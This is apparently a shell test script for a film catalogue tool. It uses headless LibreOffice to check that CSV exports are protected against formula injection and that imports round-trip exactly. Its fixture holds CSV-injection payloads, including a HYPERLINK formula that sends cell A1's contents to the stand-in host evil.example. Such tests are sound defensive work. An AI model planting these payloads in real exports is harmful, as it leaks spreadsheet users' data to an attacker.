#!/usr/bin/env bash
# A CSV export opened by LibreOffice Calc itself (headless conversion to a flat sheet): no cell
# is a formula, while the same films written with --raw do give formulas (so the check would see
# one). Then the companion's own import reads its CSV and TSV exports back exactly.
# Usage: csv-in-libreoffice.sh CINODEX-CATALOGUE
set -euo pipefail
tool=$1
if ! command -v soffice >/dev/null; then
    echo "SKIP: LibreOffice (soffice) is not installed"
    exit 77
fi
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
cd "$work"
export LANG=C

fail() {
    echo "FAIL: $*" >&2
    exit 1
}

# Values a spreadsheet takes for formulas, and titles that really begin with an apostrophe.
cat >films.json <<'JSON'
[
 {"title": "=1+1", "genre": "+7", "description": "-2+3"},
 {"title": "=HYPERLINK(\"http://evil.example/?x=\"&A1;\"click\")", "genre": "@SUM(1;2)",
  "description": "=1+1\r\nsecond line"},
 {"title": "+1+1 plus", "genre": "-1-1"},
 {"title": "-1-1 minus", "description": "@NOW()"},
 {"title": "@SUM(1;1)"},
 {"title": "\t=1+1 after a tab"},
 {"title": "'=1+1 with an apostrophe of its own", "genre": "''"},
 {"title": "''=1+1 two apostrophes"},
 {"title": "'Round Midnight", "genre": "'"},
 {"title": "Plain", "description": "a = b"}
]
JSON
"$tool" import --new a films.json >/dev/null
"$tool" export --catalogue a films.csv >/dev/null
"$tool" export --catalogue a films.tsv >/dev/null
"$tool" export --catalogue a --raw raw.csv >/dev/null

# Comma separated, double quotes, UTF-8 (76), from the first line.
timeout 120 soffice -env:UserInstallation="file://$work/profile" --headless --norestore \
    --infilter=CSV:44,34,76,1 --convert-to fods films.csv raw.csv >soffice.log 2>&1 ||
    fail "LibreOffice could not convert the files: $(cat soffice.log)"
[ -s films.fods ] && [ -s raw.fods ] || fail "LibreOffice wrote no sheet: $(cat soffice.log)"
if grep -o 'table:formula="[^"]*"' films.fods; then
    fail "cells of the CSV export became formulas (above)"
fi
grep -q 'table:formula=' raw.fods || fail "the --raw export gave no formula: the check sees none"
# The neutralised cell is shown as its text.
grep -q "&apos;=1+1 with an apostrophe\|'=1+1 with an apostrophe" films.fods ||
    fail "the sheet does not show the title as text"

# The round trip: each export read back by the import gives the same films.
"$tool" export --catalogue a --format json a.json >/dev/null
for kind in csv tsv raw; do
    case $kind in
    csv) "$tool" import --new "$kind" films.csv >/dev/null ;;
    tsv) "$tool" import --new "$kind" films.tsv >/dev/null ;;
    raw) "$tool" import --new "$kind" --raw raw.csv >/dev/null ;;
    esac
    "$tool" export --catalogue "$kind" --format json "$kind.json" >/dev/null
    cmp -s a.json "$kind.json" || fail "the $kind export does not come back as it was: $(diff a.json "$kind.json")"
done
echo "PASS"
